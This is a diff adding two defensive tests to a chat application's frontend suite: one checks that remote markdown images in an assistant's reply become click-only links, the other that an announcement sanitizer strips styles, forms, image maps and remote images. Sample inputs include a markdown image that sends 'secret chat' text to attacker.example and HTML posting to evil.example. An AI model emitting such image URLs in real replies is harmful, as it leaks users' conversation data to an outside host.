@@ -270,6 +270,29 @@ describe('history', () => {
     expect(document.querySelector('.chat-bubble img')).toBeNull();
     expect(bubbles()[0]).toContain('<img src=x');
   });
+
+  it('shows a remote image of an answer as a link opened only on a click; own data images render', async () => {
+    const png = 'data:image/png;base64,iVBORw0KGgo=';
+    const m = renderChat({
+      get_chat_messages: () => [
+        {
+          id: 1,
+          session_id: 's1',
+          role: 'assistant',
+          content: `a ![](https://attacker.example/?d=secret%20chat) b ![图表](http://x.example/c.png) ![shot](${png})`,
+          timestamp: 0,
+        },
+      ],
+    });
+    await flush();
+    const imgs = [...document.querySelectorAll('.chat-bubble img')].map((i) => i.getAttribute('src'));
+    expect(imgs).toEqual([png]);
+    expect(m.host.shell.open).not.toHaveBeenCalled();
+    fireEvent.click(screen.getByText('🖼 attacker.example'));
+    expect(m.host.shell.open).toHaveBeenCalledWith('https://attacker.example/?d=secret%20chat');
+    fireEvent.click(screen.getByText('🖼 图表'));
+    expect(m.host.shell.open).toHaveBeenLastCalledWith('http://x.example/c.png');
+  });
 });
 
 describe('attachments', () => {
@@ -483,6 +506,23 @@ describe('announcement', () => {
     await flush();
     expect(again.called('get_announcement')).toEqual([]);
     expect(screen.queryByTestId('announcement')).toBeNull();
+  });
+
+  it('keeps text and links of the announcement and drops styles, controls, maps and remote images', async () => {
+    const { sanitizeAnnouncement } = await import('../src/chat/Announcement');
+    const png = 'data:image/png;base64,iVBORw0KGgo=';
+    const out = sanitizeAnnouncement(
+      '<style>body{display:none}</style><p style="position:fixed">通知 <b>重要</b> <a href="https://example.invalid/">链接</a></p>' +
+        '<form action="https://evil.example/"><input name="k"><button>提交</button></form>' +
+        '<map name="m"><area href="https://evil.example/" shape="rect"></map>' +
+        `<img src="https://evil.example/p.gif?d=1"><img src="${png}" alt="内嵌">`,
+    );
+    const box = document.createElement('div');
+    box.innerHTML = out;
+    expect(box.querySelector('style, form, input, button, map, area, [style]')).toBeNull();
+    expect(box.textContent).toContain('通知 重要 链接');
+    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://example.invalid/');
+    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([null, png]);
   });
 
   it('a changed announcement shows again; a disabled or empty one never does', async () => {
